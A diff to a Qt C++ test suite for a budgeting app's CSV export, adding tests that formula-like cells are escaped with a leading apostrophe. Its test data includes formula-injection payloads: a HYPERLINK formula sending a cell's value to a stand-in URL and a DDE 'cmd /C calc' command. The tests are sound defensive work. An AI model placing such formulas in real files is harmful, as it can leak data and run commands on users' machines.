@@ -4,6 +4,7 @@
 #include <QLineEdit>
 #include <QMainWindow>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QPushButton>
 #include <QStatusBar>
 #include <QTemporaryDir>
@@ -37,6 +38,8 @@ private slots:
     void awkwardCells();
     void awkwardCellsReadBack_data();
     void awkwardCellsReadBack();
+    void formulaCells_data();
+    void formulaCells();
     void commandLine_data();
     void commandLine();
     void commandLineRefusals_data();
@@ -99,6 +102,28 @@ Rows budgetTable(bool unrounded)
                 months("Food, fresh", "5", unrounded ? QStringList{"7.25", "0", "9.5"} : QStringList{"7", "0", "9"},
                        "0", "0"),
                 months("Rent \"flat\"", "600", {"0", "0", "900"}, "0", "900")};
+}
+
+// The rows as CSV writes them: a text cell that a spreadsheet would take for a formula begins with "'".
+Rows asCsvCells(Rows rows)
+{
+    for (QStringList& row : rows)
+        row.replaceInStrings(QRegularExpression("^-----$"), "'-----");
+    return rows;
+}
+
+// The register as File ▸ Export writes it: a date in ISO 8601 before the register's columns,
+// of the current year when the file's name holds none.
+Rows datedRows(const Rows& rows, const QStringList& dates)
+{
+    Rows dated;
+    for (qsizetype i = 0; i < rows.size(); ++i) {
+        QStringList row = rows[i];
+        const qsizetype at = row.value(0) == "Month" || i > 0 && rows[0].value(0) == "Month" ? 1 : 0;
+        row.insert(at, i == 0 ? QString("Date") : QStringLiteral("%1-%2").arg(QDate::currentDate().year()).arg(dates[i - 1]));
+        dated.append(row);
+    }
+    return dated;
 }
 
 Rows marchRegister()
@@ -228,6 +253,33 @@ void TestExport::awkwardCellsReadBack()
     QCOMPARE(read, expected);
 }
 
+void TestExport::formulaCells_data()
+{
+    QTest::addColumn<QString>("cell");
+    QTest::addColumn<QByteArray>("written");
+    QTest::newRow("link") << "=HYPERLINK(\"http://x\"&A1,\"click\")"
+                          << QByteArray("\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"click\"\")\"\r\n");
+    QTest::newRow("command") << "=cmd|' /C calc'!A0" << QByteArray("'=cmd|' /C calc'!A0\r\n");
+    QTest::newRow("plus") << "+SUM(1,2)" << QByteArray("\"'+SUM(1,2)\"\r\n");
+    QTest::newRow("at") << "@SUM(A1:A2)" << QByteArray("'@SUM(A1:A2)\r\n");
+    QTest::newRow("minus") << "-2+3" << QByteArray("'-2+3\r\n");
+    QTest::newRow("TAB") << "\tx" << QByteArray("'\tx\r\n");
+    QTest::newRow("CR") << "\rx" << QByteArray("\"'\rx\"\r\n");
+    QTest::newRow("an apostrophe before a formula") << "'=x" << QByteArray("''=x\r\n");
+    QTest::newRow("an apostrophe before text") << "'plain" << QByteArray("'plain\r\n");
+    QTest::newRow("negative amount stays a number") << "-24.23" << QByteArray("-24.23\r\n");
+    QTest::newRow("whole negative number") << "-900" << QByteArray("-900\r\n");
+    QTest::newRow("plain text") << "Corner Grocer" << QByteArray("Corner Grocer\r\n");
+}
+
+// A text cell a spreadsheet would run as a formula is written with a leading "'"; amounts stay numbers.
+void TestExport::formulaCells()
+{
+    QFETCH(QString, cell);
+    QFETCH(QByteArray, written);
+    QCOMPARE(csvBytes({{cell}}), written);
+}
+
 void TestExport::commandLine_data()
 {
     QTest::addColumn<QStringList>("options");
@@ -262,7 +314,7 @@ void TestExport::commandLine()
     QCOMPARE(csv.exitCode, 0);
     const QString path = _folder.filePath("out.csv");
     QVERIFY(writeFile(path, csv.out));
-    QCOMPARE(rowsReadByPython(path), rows);
+    QCOMPARE(rowsReadByPython(path), asCsvCells(rows));
 }
 
 void TestExport::commandLineRefusals_data()
@@ -296,13 +348,14 @@ void TestExport::window_data()
     QTest::addColumn<Rows>("rows");
     const QString table = "Export Budget Table AS CSV";
     const QString entries = "Export Register AS CSV";
-    QTest::newRow("budget table") << false << "actionExportBudgetTable" << QString() << table << budgetTable(true);
-    QTest::newRow("budget table, register shown")
-        << true << "actionExportBudgetTable" << QString() << table << budgetTable(true);
-    QTest::newRow("register's month") << true << "actionExportRegister" << "This Month" << entries << marchRegister();
-    QTest::newRow("whole year") << false << "actionExportRegister" << "Whole Year" << entries << yearRegister();
-    QTest::newRow("whole year, register shown")
-        << true << "actionExportRegister" << "Whole Year" << entries << yearRegister();
+    const Rows budget = asCsvCells(budgetTable(true));
+    const Rows march = datedRows(marchRegister(), {"03-01", "03-03", "03-12"});
+    const Rows year = datedRows(yearRegister(), {"01-05", "03-01", "03-03", "03-12", "12-31"});
+    QTest::newRow("budget table") << false << "actionExportBudgetTable" << QString() << table << budget;
+    QTest::newRow("budget table, register shown") << true << "actionExportBudgetTable" << QString() << table << budget;
+    QTest::newRow("register's month") << true << "actionExportRegister" << "This Month" << entries << march;
+    QTest::newRow("whole year") << false << "actionExportRegister" << "Whole Year" << entries << year;
+    QTest::newRow("whole year, register shown") << true << "actionExportRegister" << "Whole Year" << entries << year;
 }
 
 // File ▸ Export writes what the model holds, unrounded, into the file named in the save panel,
@@ -351,8 +404,8 @@ void TestExport::windowTakesTheOpenEdit()
     answers.expect("Export Register", QString(), "This Month");
     answers.expectFile("Export Register AS CSV", month);
     program.action("actionExportRegister")->trigger();
-    Rows expected = marchRegister();
-    expected[2][1] = "-25.00";
+    Rows expected = datedRows(marchRegister(), {"03-01", "03-03", "03-12"});
+    expected[2][2] = "-25.00";
     QCOMPARE(rowsReadByPython(month), expected);
 
     const QString budget = program.folder.filePath("budget.csv");
